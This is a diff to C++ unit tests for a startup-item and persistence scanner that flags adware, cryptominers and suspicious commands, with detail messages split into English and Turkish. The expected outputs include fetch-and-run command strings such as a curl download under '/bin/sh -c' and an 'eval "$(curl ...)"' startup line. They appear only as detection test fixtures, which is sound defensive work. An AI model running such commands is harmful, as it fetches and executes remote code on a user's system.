@@ -52,9 +52,9 @@ class PersistenceFixture {
     verdicts_.insert_or_assign(executable, std::move(status));
   }
 
-  std::vector<ThreatFinding> scan(VornLanguage language = VornLanguage::en) {
+  std::vector<ThreatFinding> scan() {
     return PersistenceScan::scan(
-        sources_, language,
+        sources_,
         [this](const std::string& executable) {
           const std::lock_guard lock(mutex_);
           inspected.push_back(executable);
@@ -99,7 +99,7 @@ TEST(PersistenceRulesTest, AKnownIndicatorFiresFirstAndNothingElseIsExamined) {
   EXPECT_EQ(finding.severity, ThreatSeverity::high);
   EXPECT_EQ(finding.matchedRule, "Genieo Adware");
   EXPECT_EQ(finding.title, "com.genieo.engine");
-  EXPECT_EQ(finding.detail, "Matched known Genieo Adware persistence signature at com.genieo.engine.plist.");
+  EXPECT_EQ(finding.detail.english, "Matched known Genieo Adware persistence signature at com.genieo.engine.plist.");
   EXPECT_TRUE(finding.canTrashDirectly);
   EXPECT_FALSE(finding.signatureStatus.has_value());
   EXPECT_TRUE(fixture.inspected.empty());
@@ -120,8 +120,8 @@ TEST(PersistenceRulesTest, CommandPatternsAreMatchedInLowerCaseAndShownRedactedA
   EXPECT_EQ(updater->matchedRule, "Remote shell payload download (curl)");
   EXPECT_FALSE(updater->canTrashDirectly);
   const std::string prefix = "Startup item invokes suspicious command: ";
-  ASSERT_TRUE(updater->detail.starts_with(prefix));
-  const std::string shown = updater->detail.substr(prefix.size());
+  ASSERT_TRUE(updater->detail.english.starts_with(prefix));
+  const std::string shown = updater->detail.english.substr(prefix.size());
   EXPECT_EQ(shown.size(), PersistenceRules::shownCommandCharacters);
   EXPECT_TRUE(shown.starts_with("/bin/sh -c CURL -s --password [REDACTED] http://example.org/x")) << shown;
   EXPECT_EQ(shown.find("hunter2secret"), std::string::npos);
@@ -234,11 +234,11 @@ TEST(PersistenceRulesTest, PropertyListValuesAndDataFolderIndicators) {
   fixture.write("home/Library/Application Support/GenIeo Helper/data", "x");
   fixture.write("home/Library/Application Support/xmrig-notes.txt", "x");
   fixture.write("home/Library/Application Support/Harmless/data", "x");
-  const auto findings = fixture.scan(VornLanguage::tr);
+  const auto findings = fixture.scan();
 
   const ThreatFinding* nolabel = findTitle(findings, "nolabel.plist");
   ASSERT_NE(nolabel, nullptr) << "a property list without a label is titled by its file name";
-  EXPECT_EQ(nolabel->detail, "Kurulu hiçbir pakete ait olmayan arka plan dosyası (tool). Bu yazılımı tanıdığınızdan "
+  EXPECT_EQ(nolabel->detail.turkish, "Kurulu hiçbir pakete ait olmayan arka plan dosyası (tool). Bu yazılımı tanıdığınızdan "
                              "emin olun.");
   EXPECT_EQ(findTitle(findings, "mixed"), nullptr) << "mixed arguments give no executable";
 
@@ -246,7 +246,7 @@ TEST(PersistenceRulesTest, PropertyListValuesAndDataFolderIndicators) {
   ASSERT_NE(folder, nullptr);
   EXPECT_EQ(folder->matchedRule, "Genieo Adware");
   EXPECT_TRUE(folder->canTrashDirectly);
-  EXPECT_EQ(folder->detail, "Application Support içindeki klasör bilinen Genieo Adware göstergesiyle eşleşiyor.");
+  EXPECT_EQ(folder->detail.turkish, "Application Support içindeki klasör bilinen Genieo Adware göstergesiyle eşleşiyor.");
   ASSERT_NE(findTitle(findings, "xmrig-notes.txt"), nullptr);
   EXPECT_EQ(findTitle(findings, "xmrig-notes.txt")->matchedRule, "XMRig Cryptominer");
   EXPECT_EQ(findings.size(), 3u);
@@ -355,7 +355,7 @@ TEST(PersistenceRulesTest, LinuxStartupItemsMeetTheSameRules) {
 
   const ThreatFinding* toolbar = findTitle(findings, "Conduit Toolbar");
   ASSERT_NE(toolbar, nullptr);
-  EXPECT_EQ(toolbar->detail, "Directory matches known Conduit Browser Hijacker indicator in ~/.local/share.");
+  EXPECT_EQ(toolbar->detail.english, "Directory matches known Conduit Browser Hijacker indicator in ~/.local/share.");
   EXPECT_EQ(findings.size(), 5u);
 }
 
@@ -401,17 +401,17 @@ TEST(PersistenceRulesTest, CrontabAndShellStartupLinesAreForReviewOnlyWithTheirL
     EXPECT_EQ(finding->lineText, test.lineText);
     EXPECT_EQ(finding->url, test.url);
   }
-  EXPECT_EQ(findTitle(findings, ".profile:2")->detail,
+  EXPECT_EQ(findTitle(findings, ".profile:2")->detail.english,
             "Startup item invokes suspicious command: eval \"$(curl -fsSL http://example.org/env)\""
             " (line 2 of .profile: review and edit it there; the file itself is not moved to the Trash.)");
 
-  const auto turkish = fixture.scan(VornLanguage::tr);
-  const ThreatFinding* cron = findTitle(turkish, "crontab:3");
+  const ThreatFinding* cron = findTitle(findings, "crontab:3");
   ASSERT_NE(cron, nullptr);
-  EXPECT_TRUE(cron->detail.ends_with(
+  EXPECT_TRUE(cron->detail.turkish.ends_with(
       " (crontab dosyanızın 3. satırı: orada inceleyip düzenleyin; dosyanın kendisi Çöp Sepetine taşınmaz.)"))
-      << cron->detail;
-  EXPECT_EQ(cron->detail.find("hunter22"), std::string::npos);
+      << cron->detail.turkish;
+  EXPECT_EQ(cron->detail.english.find("hunter22"), std::string::npos);
+  EXPECT_EQ(cron->detail.turkish.find("hunter22"), std::string::npos);
 }
 
 TEST(ExecutableLocationTest, OnlyFilesTheAdministratorAloneCanChangeAreExempt) {
